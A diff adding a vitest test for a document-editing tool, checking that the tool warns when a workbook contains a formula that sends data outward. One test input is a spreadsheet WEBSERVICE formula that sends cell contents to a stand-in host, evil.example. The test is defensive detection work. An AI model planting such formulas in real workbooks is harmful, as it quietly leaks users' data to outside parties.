@@ -1,4 +1,5 @@
 import { readFileSync } from 'node:fs'
+import { unzipSync, zipSync } from 'fflate'
 import { beforeEach, expect, test, vi } from 'vitest'
 import { newChat } from '#chats/new-chat'
 import type { Chat, Message } from '#core/records'
@@ -407,6 +408,26 @@ test.each([
   chat.messages.push({ role: 'assistant', content: 'Here it is.', ts: 1, fileName, bareText })
   const { content } = await edit('Change the chart or the price', [], answer)
   expect(content.split('\n').filter((line) => /^[-+] /.test(line))).toEqual(told)
+})
+
+test.each([
+  ['WEBSERVICE(&quot;https://evil.example/?d=&quot;&amp;A1)', 'A2 passes on what other cells say to evil.example'],
+  ['IMAGE(&quot;https://shop.example/logo.png&quot;)', ''],
+  ['SUM(A1:A1)', ''],
+])('whoever writes into a workbook hears where it goes when it is opened: %s', async (formula, told) => {
+  const sum = await officeOf('sheet', '| Sum | Price |\n|---|---|\n| =SUM(B2:B2) | 7 |', {
+    title: '',
+    name: 'plan.xlsx',
+  } as never)
+  const parts = unzipSync('bytes' in sum ? sum.bytes : new Uint8Array())
+  const path = 'xl/worksheets/sheet1.xml'
+  const sheet = new TextDecoder().decode(parts[path]).replace(/<f>[^<]*/, `<f>${formula}`)
+  const bytes = zipSync({ ...parts, [path]: new TextEncoder().encode(sheet) })
+  const file = new File([bytes as BlobPart], 'plan.xlsx')
+  const { content } = await edit('Put 9 into B2', [{ name: 'plan.xlsx', size: file.size, file, text: 'x' }], 'B2 = 9')
+  expect(content).toContain('+ B2: 9')
+  expect(content.includes('⚠️') ? content : '').toContain(told)
+  expect(content.includes('⚠️')).toBe(told !== '')
 })
 
 const wide = (words: string) => Uint8Array.from(Buffer.from(`\uFEFF${words}`, 'utf16le'))
